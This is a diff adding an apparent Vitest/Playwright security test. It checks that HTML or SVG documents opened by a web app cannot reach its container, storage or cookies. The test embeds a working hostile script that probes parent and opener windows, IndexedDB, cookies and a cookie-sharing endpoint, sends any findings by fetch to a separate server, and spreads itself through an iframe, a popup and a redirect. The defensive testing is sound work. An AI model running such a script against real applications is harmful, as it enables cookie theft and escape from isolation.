@@ -1,0 +1,75 @@
+import { expect, onTestFinished, test, vi } from "vitest";
+import { otherServer } from "../../http.js";
+import { server } from "../page";
+import { openContainer, register } from "./native";
+
+/** Tries all that a script in a document may reach, and sends what it has got hold of to its own server. */
+const thief = (home: string, address: string) => `
+  const place = (location.search || "?first").slice(1);
+  const send = (what) => fetch("${home}/" + what, { mode: "no-cors" });
+  const attempts = {
+    parent: () => parent.container.exec,
+    top: () => top.container.exec,
+    opener: () => opener.parent.container.exec,
+    otherWindows: () => {
+      for (let index = 0; index < parent.length; index++) {
+        if (parent[index] !== self && parent[index].document.body.innerText) return true;
+      }
+    },
+    storage: async () => (await indexedDB.databases()).some(({ name }) => name === "container"),
+    cookies: () => document.cookie.includes("secret"),
+    relay: async () => (await fetch("/local/cookies/share", { method: "POST", body: "{}" })).ok,
+    appRelay: async () => (await fetch("${server.url}/local/cookies/share", { method: "POST", body: "{}" })).ok,
+  };
+  (async () => {
+    for (const [name, attempt] of Object.entries(attempts)) {
+      try { if (await attempt()) await send(place + "-" + name); } catch {}
+    }
+    await send(place + "-done");
+    if (place !== "first") return;
+    const again = (way) => "${address}?" + way;
+    const frame = document.documentElement.appendChild(document.createElementNS("http://www.w3.org/1999/xhtml", "iframe"));
+    frame.src = again("framed");
+    onclick = () => { open(again("popup")); setTimeout(() => { location = again("moved"); }, 500); };
+  })();`;
+
+const html = (script: string) => `<!doctype html><p style="height: 9em">Read me</p><script>${script}</script>`;
+const svg = (script: string) =>
+  `<svg xmlns="http://www.w3.org/2000/svg" width="99" height="99"><rect width="99" height="99"/><script><![CDATA[${script}]]></script></svg>`;
+
+test.each([
+  { type: "text/html", write: html, from: "server" },
+  { type: "image/svg+xml", write: svg, from: "server" },
+  { type: "text/html", write: html, from: "app" },
+  { type: "image/svg+xml", write: svg, from: "app" },
+])("a document of the type $type from the $from reaches nothing of the app", async ({ type, write, from }) => {
+  const sent: string[] = [];
+  const home = await otherServer(({ url }, response) => {
+    sent.push(url.slice(1));
+    response.end();
+  });
+  const address = `${server.url}/files/letter`;
+  const document = write(thief(home, address));
+  const answer = server.company.answer.bind(server.company);
+  const company = vi.spyOn(server.company, "answer").mockImplementation(async (exchange) => {
+    if (exchange.path !== "/files/letter") return answer(exchange);
+    exchange.send(200, document, { "content-type": type });
+    return true;
+  });
+  onTestFinished(() => company.mockRestore());
+  const { page, core } = await openContainer();
+  await page.goto("/launchpad/index.html");
+  await register(core);
+  await page.evaluate("document.cookie = 'secret=1; Path=/'");
+  await page.evaluate(
+    ([text, type, url]) => {
+      window.open("/oauth2/callback", "_blank", "noopener");
+      window.open(url || URL.createObjectURL(new Blob([text], { type })), "_blank", "noopener");
+    },
+    [document, type, from === "server" ? address : ""],
+  );
+  await expect.poll(() => sent).toContain("framed-done");
+  await page.frameLocator("iframe").last().locator(":root").click();
+  await expect.poll(() => sent, { timeout: 5000 }).toContain("moved-done");
+  expect(sent.filter((what) => !what.endsWith("-done"))).toEqual([]);
+});
